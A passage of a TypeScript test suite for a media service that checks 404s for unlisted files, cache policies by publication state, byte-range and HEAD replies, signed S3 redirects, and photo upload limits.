      ['the seed’s name of a seeded photo', mediaUrl(ids.student, SALT, 'p1.jpg')],
      ['a name in upper case', mediaUrl(ids.student, WATER, name.toUpperCase())],
      ['the staging folder', `/user_file/.staging/${name}`],
      ['the activity folder', `/user_file/activity/${ids.student}/${WATER}/`],
    ];
    // Each address is asked for by a visitor, the owner and an administrator, and all get the same
    // 404. Being the administrator does not open objects that no record lists.
    for (const [what, url] of refused) {
      for (const who of ['anonymous', 'student', 'admin'] as const) {
        const answer = await get(who, String(url));
        // The case and the reader are part of the compared values only so that a failure in the
        // loop says which one it was.
        expect([what, who, answer.statusCode, answer.json()]).toEqual([what, who, 404, { message: '文件不存在' }]);
      }
    }
  });

  // Each request is anonymous and each is answered with 200: knowing the random name is enough to
  // load a medium, even of an unpublished result. What the state changes is caching. Only
  // published media may stay in shared caches; the others must not be stored, as they can be
  // replaced or withdrawn before anyone has approved them.
  it.each([
    ['published', E.published, SALT, 'student', 'public, max-age=31536000, immutable'],
    ['awaiting an audit', E.pending, MILK, 'other', 'private, no-store'],
    ['not shared', E.private, WATER, 'student', 'private, no-store'],
    ['refused', E.rejected, SALT, 'other', 'private, no-store'],
  ] as const)('of a result %s are served by name, kept by shared caches only while published', async (_case, id, activity, owner, cacheControl) => {
    const result = await resultOf(activity, ids[owner]);
    expect(result._id).toBe(id);
    const reply = await get('anonymous', mediaUrl(ids[owner], activity, String(result.playImages[0])));
    expect(reply.statusCode).toBe(200);
    expect(reply.headers['cache-control']).toBe(cacheControl);
    // Asks again with the tag of the first reply. The 304 saves sending the bytes, and it is
    // expected for the media marked no-store as well.
    const again = await as('anonymous', {
      method: 'GET',
      url: mediaUrl(ids[owner], activity, String(result.playImages[0])),
      headers: { 'if-none-match': String(reply.headers.etag) },
    });
    expect(again.statusCode).toBe(304);
  });

  it('serves a part of a video that the player asks for', async () => {
    const form = uploadForm('video', { resourceID: WATER, userID: ids.student, feedbackID: E.private, ifCompleted: 'true', ifShare: 'false' });
    const name = String((await upload('student', 'video', form, [{ filename: 'v.mp4', data: videoFixture('loci.mp4') }])).json<{ doc: ResultJson }>().doc.playVideos[0]);
    const video = await storedObject(service.media, ids.student, WATER, name);
    // Both ends of a byte range are included, so 0-99 is 100 bytes. The reply's content-range adds
    // the full length, from which a player can work out what else to ask for.
    const part = await as('student', { method: 'GET', url: mediaUrl(ids.student, WATER, name), headers: { range: 'bytes=0-99' } });
    expect([part.statusCode, part.headers['content-type'], part.rawPayload.length]).toEqual([206, 'video/mp4', 100]);
    expect(part.rawPayload.equals(video.subarray(0, 100))).toBe(true);
    expect(part.headers['content-range']).toBe(`bytes 0-99/${video.length}`);
  });
});

describe('media ranges and heads', () => {
  /** The seeded published photo of the student's SALT result, and its bytes as stored. */
  const photo = async () => {
    // The name is looked up and the bytes are read from the store for each test, so the expected
    // ranges are cut from what is really stored.
    const name = String((await resultOf(SALT, ids.student)).playImages[0]);
    return { url: mediaUrl(ids.student, SALT, name), bytes: await storedObject(service.media, ids.student, SALT, name) };
  };

  // The functions receive the object's length n, which is not known when the table is built. For n
  // = 5000, "bytes=-100" must give 4900 to 4999, and "bytes=10-6000" is cut to 10 to 4999. A start
  // at n is outside the object and gives 416, whereas several ranges, a reversed range or another
  // unit are ignored and the whole object is sent with 200.
  it.each([
    ['the first bytes', () => 'bytes=0-9', 206, (n: number) => [0, 9, n]],
    ['from a byte to the end', () => 'bytes=100-', 206, (n: number) => [100, n - 1, n]],
    ['the last bytes', () => 'bytes=-100', 206, (n: number) => [n - 100, n - 1, n]],
    ['a range past the end, cut at the end', (n: number) => `bytes=10-${n + 1000}`, 206, (n: number) => [10, n - 1, n]],
    ['a range starting past the end', (n: number) => `bytes=${n}-`, 416, () => []],
    ['two ranges, answered whole', () => 'bytes=0-1,5-9', 200, () => []],
    ['a range that ends before it starts, answered whole', () => 'bytes=9-2', 200, () => []],
    ['a range of another unit, answered whole', () => 'items=0-1', 200, () => []],
  ] as const)('answers %s', async (_case, header, status, expected) => {
    const { url, bytes } = await photo();
    const reply = await as('anonymous', { method: 'GET', url, headers: { range: header(bytes.length) } });
    expect(reply.statusCode).toBe(status);
    if (status === 206) {
      const [start, end, size] = expected(bytes.length) as [number, number, number];
      // The last byte is included, so the length is end - start + 1: 0 to 9 makes 10 bytes. For
      // the same reason the comparison below cuts at end + 1, as subarray leaves its end out.
      expect([reply.headers['content-range'], reply.headers['content-length']]).toEqual([`bytes ${start}-${end}/${size}`, String(end - start + 1)]);
      expect(reply.rawPayload.equals(bytes.subarray(start, end + 1))).toBe(true);
    } else if (status === 416) {
      // With a 416 the header names no range, just the full length, so that the client can ask
      // again within it.
      expect(reply.headers['content-range']).toBe(`bytes */${bytes.length}`);
    } else {
      expect(reply.rawPayload.equals(bytes)).toBe(true);
    }
  });

  // The content-length is that of the whole object although the body is empty, which lets a client
  // learn the size without loading it.
  it('answers a HEAD with the length, type and cache policy of the object, and no body', async () => {
    const { url, bytes } = await photo();
    const reply = await as('anonymous', { method: 'HEAD', url });
    expect([reply.statusCode, reply.headers['content-length'], reply.headers['content-type'], reply.headers['cache-control'], reply.rawPayload.length]).toEqual([
      200,
      String(bytes.length),
      'image/jpeg',
      'public, max-age=31536000, immutable',
      0,
    ]);
    expect(reply.headers['content-security-policy']).toBe("sandbox; default-src 'none'");
  });

  it('answers 404 for a name the record lists whose object is missing', async () => {
    const name = String((await resultOf(SALT, ids.student)).playImages[0]);
    // Deletes the object behind the record's back, a state that no route here produces. GET and
    // HEAD must both treat it as not found instead of failing with a server error.
    await service.media.delete([resultKey(ids.student, SALT, name)]);
    for (const method of ['GET', 'HEAD'] as const) {
      const reply = await as('anonymous', { method, url: mediaUrl(ids.student, SALT, name) });
      expect([method, reply.statusCode]).toEqual([method, 404]);
    }
  });
});

// These cases need a real S3 endpoint to follow the redirects to, so they run only when the tests
// are set up with one.
describe.skipIf(!ON_S3)('media answered with redirects to the bucket', () => {
  let redirecting: TestApp;
  let clientDir: string;
  beforeAll(async () => {
    clientDir = mkdtempSync(join(tmpdir(), 'redirect-client-'));
    // A minimal client page, so that this service has an HTML page to send; the last test of this
    // block reads the content security policy from such a page.
    writeFileSync(join(clientDir, 'index.html'), '<!doctype html><title>client</title>');
    redirecting = await buildTestApp({ contentDir: TEST_CONTENT_DIR, clientDir, app: { mediaSignedUrlSeconds: 120 } });
  });
  afterAll(async () => {
    // The optional call matters when building the application failed: the variable is then still
    // unset, and the clean-up should not hide the first error behind a second one.
    await redirecting?.app.close();
    rmSync(clientDir, { recursive: true, force: true });
  });

  // Asks the redirecting service itself, with an administrator signed in there. Its stored names
  // are its own, so the shared helper, which talks to the other application, would not find them.
  const lookup = async (resourceID: string, userID: string) => {
    const admin = await signIn(redirecting.app, redirecting.salt, PHONES.admin);
    const reply = await redirecting.app.inject({
      method: 'GET',
      url: `/feedback/get_feedback/resource_user_id?resourceID=${resourceID}&userID=${userID}`,
      headers: { authorization: `Bearer ${admin}` },
    });
    return reply.json<{ feedback: ResultJson }>().feedback;
  };

  it.each([
    ['published', SALT, 'student', 'public, max-age=31536000, immutable'],
    ['not shared', WATER, 'student', 'private, no-store'],
  ] as const)('sends the medium of a result %s from a signed address of the bucket with its type and cache policy', async (_case, activity, owner, cacheControl) => {
    const userId = await userIdOf(redirecting.app, redirecting.salt, PHONES[owner]);
    const name = String((await lookup(activity, userId)).playImages[0]);
    const reply = await redirecting.app.inject({ method: 'GET', url: mediaUrl(userId, activity, name) });
    expect(reply.statusCode).toBe(302);
    const location = new URL(String(reply.headers.location));
    // The redirect must lead to the bucket's own origin, and its signature must be limited to the
    // 120 seconds this service was configured with.
    expect(location.origin).toBe(process.env.TEST_S3_ENDPOINT);
    expect(location.searchParams.get('X-Amz-Expires')).toBe('120');
    // Cached, the redirect itself lasts no longer than its address is good for.
    if (cacheControl.startsWith('public')) expect(Number(/max-age=(\d+)/.exec(String(reply.headers['cache-control']))?.[1])).toBeLessThanOrEqual(60);
    else expect(reply.headers['cache-control']).toBe('private, no-store');
    // The same address within a while, so that browsers keep what they fetched.
    expect((await redirecting.app.inject({ method: 'GET', url: mediaUrl(userId, activity, name) })).headers.location).toBe(reply.headers.location);

    // Fetched without a token, as the signed address carries its own permission. The bucket
    // answers with the long cache policy of the medium itself, while the redirect to it may be
    // cached for 60 seconds at most: the bytes stay valid, the address does not.
    const fetched = await fetch(location);
    expect([fetched.status, fetched.headers.get('content-type'), fetched.headers.get('cache-control')]).toEqual([200, 'image/jpeg', cacheControl]);
    expect(Buffer.from(await fetched.arrayBuffer()).equals(await storedObject(redirecting.media, userId, activity, name))).toBe(true);
    // Ranges are answered by the bucket once the client has been redirected, so seeking in a
    // medium must work there too.
    const ranged = await fetch(location, { headers: { range: 'bytes=0-9' } });
    expect([ranged.status, (await ranged.arrayBuffer()).byteLength]).toEqual([206, 10]);
  });

  it('redirects no request for a name no record lists, and lets the pages show pictures from the bucket', async () => {
    const userId = await userIdOf(redirecting.app, redirecting.salt, PHONES.student);
    // The name has the right form but no record lists it. The check has to happen before an
    // address is signed, hence a 404 with no location header at all.
    const reply = await redirecting.app.inject({ method: 'GET', url: mediaUrl(userId, WATER, `${'0'.repeat(32)}.jpg`) });
    expect([reply.statusCode, reply.headers.location]).toEqual([404, undefined]);
    const page = await redirecting.app.inject({ method: 'GET', url: '/share/activity/65a0000000000000000000a1' });
    const policy = String(page.headers['content-security-policy'] ?? '');
    // The pattern stops at a semicolon, so the bucket must be named within the directive itself
    // and not somewhere later in the policy. Without it the browser would block the redirected
    // pictures and videos.
    for (const directive of ['img-src', 'media-src']) expect(policy).toMatch(new RegExp(`${directive} [^;]*${process.env.TEST_S3_ENDPOINT}`));
  });
});

// The other tests inject their requests without a network. Here a server listens and fetch sends
// the form, so the body is encoded by the platform's own FormData and arrives over a socket in
// pieces.
describe('uploads over a real connection', () => {
  let listening: TestService;
  let token: string;
  let userId: string;
  beforeAll(async () => {
    listening = await startTestService({ contentDir: TEST_CONTENT_DIR });
    userId = await userIdOf(listening.app, listening.salt, PHONES.student);
  });
  afterAll(async () => {
    await listening.close();
  });
  beforeEach(async () => {
    // The reset before each test that applies to the whole run touches the other application only,
    // so this service needs its own reset and its own token.
    await listening.reset();
    token = await signIn(listening.app, listening.salt, PHONES.student);
  });

  // The size is a number of zero bytes appended behind each JPEG, which makes a picture too large
  // without needing a large fixture. The text fields are appended before the pictures, so the
  // service knows the result and the user before the first file arrives.
  const send = (pictures: number, size = 0) => {
    const form = new FormData();
    for (const [name, value] of [['resourceID', WATER], ['userID', userId], ['feedbackID', E.private], ['ifCompleted', 'true'], ['ifShare', 'true'], ['description', '真好玩']]) {
      form.append(name as string, value as string);
    }
    for (let i = 0; i < pictures; i++) {
      // The declared type says nothing about the content, and the successful case below shows that
      // such a part is still accepted as a photo.
      form.append('fieldname', new Blob([JPEG, new Uint8Array(size)], { type: 'application/octet-stream' }), `p${i}.jpg`);
    }
    return fetch(`${listening.url}/feedback/post_feedback_image_file`, {
      method: 'POST',
      headers: { authorization: `Bearer ${token}` },
      body: form,
    });
  };

  // A refusal may be decided while the client is still sending. The test requires fetch to receive
  // the status and the message even then, not a broken connection; at 11 MB the body is large
  // enough for that to matter. The successful upload comes last and shows that the service still
  // works after both refusals.
  it('answers refusals and successes as the browser sends them', async () => {
    const tooMany = await send(7);
    expect(tooMany.status).toBe(400);
    expect(await tooMany.json()).toEqual({ message: '最多只能上传6张图片' });
    const tooLarge = await send(1, 11 * 1024 * 1024);
    expect(tooLarge.status).toBe(413);
    expect(await tooLarge.json()).toEqual({ message: '每张图片不能超过10MB' });
    const ok = await send(2);
    expect(ok.status).toBe(200);
    expect(await ok.json()).toMatchObject({
      doc: { playImages: [expect.stringMatching(storedName('jpg')), expect.stringMatching(storedName('jpg'))], description: ['真好玩'] },
    });
  });
});
